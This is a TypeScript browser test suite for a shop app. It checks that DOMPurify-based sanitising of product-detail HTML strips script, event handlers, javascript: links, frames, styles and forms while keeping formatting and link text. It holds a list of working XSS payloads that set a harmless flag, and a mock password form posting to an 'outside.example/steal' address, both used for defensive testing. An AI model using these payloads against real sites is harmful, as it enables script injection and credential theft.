// The product detail's server HTML goes through DOMPurify; what survives is checked in a real browser,
// because the unit-test DOM does not give DOMPurify faithful nodes.
import { resolve } from 'node:path';
import { fileURLToPath } from 'node:url';
import type { Page } from 'playwright-core';
import { build, type Rollup } from 'vite';
import { beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { expectNoAppErrors, reachHome, startApp, VISIBLE_FRAME, waitForRoute } from './harness.js';

/**
 * Resolved from this module's own URL rather than the working directory, so the build finds
 * src/lib/richText.ts wherever the run is started.
 */
const ROOT = resolve(fileURLToPath(new URL('..', import.meta.url)));
/**
 * Filled once by beforeAll and only read afterwards; blankPage injects it into each test's page.
 */
let bundle = '';

// The build can outlast the default hook timeout, hence the 60 seconds given at the end.
beforeAll(async () => {
  // the module exactly as the client uses it, DOMPurify included, as one script for a blank page
  const out = (await build({
    configFile: false,
    logLevel: 'silent',
    build: {
      write: false,
      minify: false,
      lib: { entry: resolve(ROOT, 'src/lib/richText.ts'), formats: ['iife'], name: 'richText', fileName: 'richText' },
    },
  })) as Rollup.RollupOutput[];
  // A library build with a single format yields one output, whose first item is the entry chunk.
  // Nothing is written to disk; the code stays in this string.
  bundle = out[0].output[0].code;
}, 60_000);

/**
 * The document is set before the script goes in, because setContent replaces the whole document,
 * script tag included. The iife then leaves its exports on the global richText that show() calls.
 */
async function blankPage(): Promise<Page> {
  const { page } = await startApp({ path: false });
  await page.setContent('<!doctype html><html><body></body></html>');
  await page.addScriptTag({ content: bundle });
  return page;
}

/**
 * html is the prepared string before the browser parses it again; ran tells whether a payload
 * managed to set the __pwned mark.
 */
interface Shown {
  html: string;
  ran: boolean;
}

/** Prepares the HTML as the screen does, shows it, provokes every event a payload could hang on. */
function show(page: Page, which: 'attr' | 'detail', html: string): Promise<Shown> {
  // The callback runs inside the browser and cannot see this module's variables, so both values
  // travel as a serialised argument.
  return page.evaluate(
    async ({ which, html }) => {
      const w = window as unknown as {
        richText: { prepareAttr(h: string): string; prepareDetail(h: string): string };
        __pwned?: number;
      };
      // One page serves several calls within a test, so a mark left by an earlier call must not
      // count against this one.
      delete w.__pwned;
      const out = which === 'attr' ? w.richText.prepareAttr(html) : w.richText.prepareDetail(html);
      const box = document.createElement('div');
      // Script elements inserted through innerHTML do not execute, so for those the check on the
      // returned string is the telling one, not ran.
      box.innerHTML = out;
      document.body.appendChild(box);
      for (const el of box.querySelectorAll('*')) {
        for (const type of ['mouseover', 'click', 'focus', 'load', 'error']) el.dispatchEvent(new Event(type));
        // A plain Event named click runs handlers but does not follow a link; click() does, which
        // gives a javascript: address its chance.
        if (el instanceof HTMLAnchorElement) el.click();
      }
      // let failing pictures, frames and timers have their turn
      await new Promise((r) => setTimeout(r, 300));
      box.remove();
      return { html: out, ran: w.__pwned !== undefined };
    },
    { which, html },
  );
}

/**
 * Each pair is a name for the test title and the HTML to prepare. Payloads with script set __pwned
 * on the window, or on parent from inside a frame; the style ones carry no script and are judged
 * by the returned markup alone.
 */
const payloads: [string, string][] = [
  ['picture with onerror', '<img src=x onerror="window.__pwned=1">'],
  ['script element', '<script>window.__pwned=1</script><p>ok</p>'],
  ['javascript: link', '<a href="javascript:window.__pwned=1">看看</a>'],
  ['javascript: link, mixed case and padded', '<a href=" JaVaScRiPt:window.__pwned=1">看看</a>'],
  ['svg onload', '<svg onload="window.__pwned=1"><circle r="4"></circle></svg>'],
  ['iframe', '<iframe src="javascript:parent.__pwned=1"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>'],
  ['font with a handler', '<font color="red" onmouseover="window.__pwned=1">红</font>'],
  ['attribute run together', '<img src="a.png" alt="x"onerror="window.__pwned=1">'],
  ['handler hidden in a closing font', '<font>a</font onclick="window.__pwned=1"><img src=x onerror=window.__pwned=1>'],
  ['object', '<object data="javascript:window.__pwned=1"></object>'],
  ['style element', '<style>body{display:none}</style><p>ok</p>'],
  // Leading, the parser puts it in <head> and it goes anyway; after content it stays in the body.
  ['style element after content', '<p>ok</p><style>body{display:none}</style>'],
  ['form action', '<form action="javascript:window.__pwned=1"><button>go</button></form>'],
  ['button outside a form', '<button formaction="javascript:window.__pwned=1" onclick="window.__pwned=1">go</button>'],
  ['markup inside an svg title', '<svg><title><img src=x onerror=window.__pwned=1></title></svg>'],
];

describe('server HTML of the product detail in the browser', () => {
  let page: Page;
  // everything startApp opened is closed after each test
  beforeEach(async () => {
    page = await blankPage();
  });

  it.each(payloads)('%s never runs, in the parameter table or the description', async (_name, payload) => {
    for (const which of ['attr', 'detail'] as const) {
      const shown = await show(page, which, payload);
      expect(shown.ran, `${which}: ${shown.html}`).toBe(false);
      // Lower-casing first lets the pattern catch spellings such as JaVaScRiPt:. The handler part
      // needs white space before "on", so ' onerror=' matches while 'location=' in ordinary text
      // does not.
      expect(shown.html.toLowerCase()).not.toMatch(/<script|<iframe|<object|<style|<form|<button|javascript:|\son[a-z]+\s*=/);
    }
  });

  it('keeps font sizes (in rem, to grow with the text size), colours and pictures: fonts as spans, description pictures classed', async () => {
    const attr = await show(
      page,
      'attr',
      '<table><tbody><tr><td><font style="font-size: 28px; color: rgb(51, 51, 51)">产地</font></td><td>云南</td></tr></tbody></table>',
    );
    // The size is divided by 16: 28px becomes 28 / 16 = 1.75rem. The comparison is exact, so a
    // change in attribute order or in the spacing of the style fails it too.
    expect(attr.html).toBe(
      '<table><tbody><tr><td><span style="font-size: 1.75rem; color: rgb(51, 51, 51);">产地</span></td><td>云南</td></tr></tbody></table>',
    );
    const detail = await show(
      page,
      'detail',
      '<p style="text-align:center"><img src="http://127.0.0.1:8080/upload/d1.png" style="width:100%"></p>',
    );
    // Here the inline styles come back as they were written, and the picture gains only its class.
    expect(detail.html).toBe(
      '<p style="text-align:center"><img class="rich-img" src="http://127.0.0.1:8080/upload/d1.png" style="width:100%"></p>',
    );
  });

  it('drops a form with a password field and every field, keeping their text', async () => {
    for (const which of ['attr', 'detail'] as const) {
      const shown = await show(
        page,
        which,
        '<form action="http://outside.example/steal" method="post"><fieldset><label>密码</label>' +
          '<input type="password" name="pw"><textarea name="t"></textarea><select name="s"><option>一</option></select>' +
          '<button type="submit">提交</button></fieldset></form><p>说明</p>',
      );
      // The word boundary ends each tag name, and 'action=' would also catch a formaction left on
      // a button.
      expect(shown.html).not.toMatch(/<(form|input|textarea|select|option|button|fieldset)\b|action=/);
      expect(shown.html).toContain('密码');
      expect(shown.html).toContain('提交');
      expect(shown.html).toContain('<p>说明</p>');
    }
  });

  // Columns: the case, the server's HTML, the address expected in data-href (null when that
  // attribute must be gone), and the text that has to survive.
  it.each([
    ['a route of the app', '<a href="/pages/public/login">登录</a>', '/pages/public/login', '登录'],
    ['a new browsing context', '<a href="http://outside.example/p" target="_blank">外部</a>', 'http://outside.example/p', '外部'],
    ['a picture map', '<map name="m"><area href="/pages/public/login" shape="rect" coords="0,0,9,9"></map>', '/pages/public/login', ''],
    ['an svg link', '<svg><a href="/pages/public/login"><text>图</text></a></svg>', '/pages/public/login', '图'],
    ['an address the server wrote itself', '<span data-href="javascript:window.__pwned=1">文字</span>', null, '文字'],
  ])('a link to %s keeps its text but cannot navigate by itself', async (_what, html, address, text) => {
    const shown = await show(page, 'detail', html);
    // The white space before href matters: it lets 'data-href=' through, where a hyphen precedes
    // href, and still refuses a real href or xlink:href.
    expect(shown.html).not.toMatch(/\s(xlink:)?href=|target=/);
    // A data-href from the server has to go, or it could name an address that never passed through
    // the conversion of href.
    if (address === null) expect(shown.html).not.toContain('data-href');
    else expect(shown.html).toContain(`data-href="${address}"`);
    expect(shown.html).toContain(text);
  });

  it('keeps the harmless rest of a hostile fragment', async () => {
    const shown = await show(
      page,
      'detail',
      '<p style="color:red">说明<img src="p.png" onerror="window.__pwned=1"><a href="javascript:window.__pwned=1">链接</a></p>',
    );
    expect(shown.ran).toBe(false);
    // The link stays as a bare element: unlike the http and in-app addresses above, a javascript:
    // address is not carried over into data-href.
    expect(shown.html).toBe('<p style="color:red">说明<img class="rich-img" src="p.png"><a>链接</a></p>');
  });
});

describe('links and forms of server HTML on the product detail', () => {
  const PRODUCT = '/pages/product/product';
  const OUTSIDE = 'http://outside.example/promo';
  const hostile =
    '<p><a href="/pages/public/login">登录链接</a></p>' +
    `<p><a href="${OUTSIDE}" target="_blank">外部链接</a></p>` +
    '<form action="http://outside.example/steal" method="post"><input type="password" name="pw" placeholder="请输入支付密码">' +
    '<button type="submit">确认</button></form>';

  it('a tap on a link never replaces the app; an outside address opens in a page of its own; no form is left', async () => {
    const { page, context } = await startApp({ storage: { reader: { canUse: 1 } } });
    // Routed on the context, not the page, because the outside address loads in a second page that
    // page.route would not cover. The request is answered here and never reaches the network.
    await context.route('http://outside.example/**', (route) => route.fulfill({ contentType: 'text/plain', body: 'outside' }));
    // Set up before the product is opened, so its request is caught. The server's real answer is
    // kept except for two fields, which get the test markup in front of their own content.
    await page.route('**/sku/findSpuBySkuid', async (route) => {
      const answer = await route.fetch();
      const env = await answer.json();
      env.data.sku.detail = hostile + env.data.sku.detail;
      env.data.sku.attr = `<p><a href="/pages/public/login" target="_top">参数链接</a></p>` + env.data.sku.attr;
      await route.fulfill({ response: answer, json: env });
    });
    const opened: string[] = [];
    // Attached after startApp, so the app's own page is not counted; from here on the list holds
    // only pages opened by taps.
    context.on('page', (p) => opened.push(p.url()));

    await reachHome(page);
    await page.locator(`${VISIBLE_FRAME} .cate-item`).first().tap();
    await waitForRoute(page, PRODUCT);
    const desc = page.locator(`${VISIBLE_FRAME} .detail-desc`);
    await desc.getByText('登录链接').waitFor();
    // a mark on the window: a reload or a navigation of the app's window would wipe it
    await page.evaluate(() => ((window as unknown as { __stillHere: number }).__stillHere = 1));
    const stillHere = () => page.evaluate(() => (window as unknown as { __stillHere?: number }).__stillHere === 1);

    expect(await desc.locator('form, input, button').count()).toBe(0);

    await desc.getByText('登录链接').tap();
    // A navigation that must not happen gives nothing to wait for, so it gets half a second to
    // show itself before the checks.
    await page.waitForTimeout(500);
    expect(await stillHere()).toBe(true);
    await waitForRoute(page, PRODUCT);
    expect(opened).toEqual([]);

    // The wait starts before the tap; started afterwards, it could miss the event.
    const popup = context.waitForEvent('page');
    await desc.getByText('外部链接').tap();
    const outside = await popup;
    await outside.waitForLoadState();
    expect(outside.url()).toBe(OUTSIDE);
    await outside.close();
    expect(await stillHere()).toBe(true);
    await waitForRoute(page, PRODUCT);

    // in the parameters sheet the tap still closes the sheet, and goes nowhere
    await page.locator(`${VISIBLE_FRAME} .c-row`).tap();
    await page.locator(`${VISIBLE_FRAME} .popup.attr.show`).waitFor();
    await page.locator(`${VISIBLE_FRAME} .attr-table`).getByText('参数链接').tap();
    await page.locator(`${VISIBLE_FRAME} .popup.attr`).waitFor({ state: 'detached' });
    await page.waitForTimeout(300);
    expect(await stillHere()).toBe(true);
    await waitForRoute(page, PRODUCT);
    // The one entry is the outside page from before, so the link in the sheet opened none despite
    // its target="_top".
    expect(opened).toHaveLength(1);
    await expectNoAppErrors(page);
  });
});
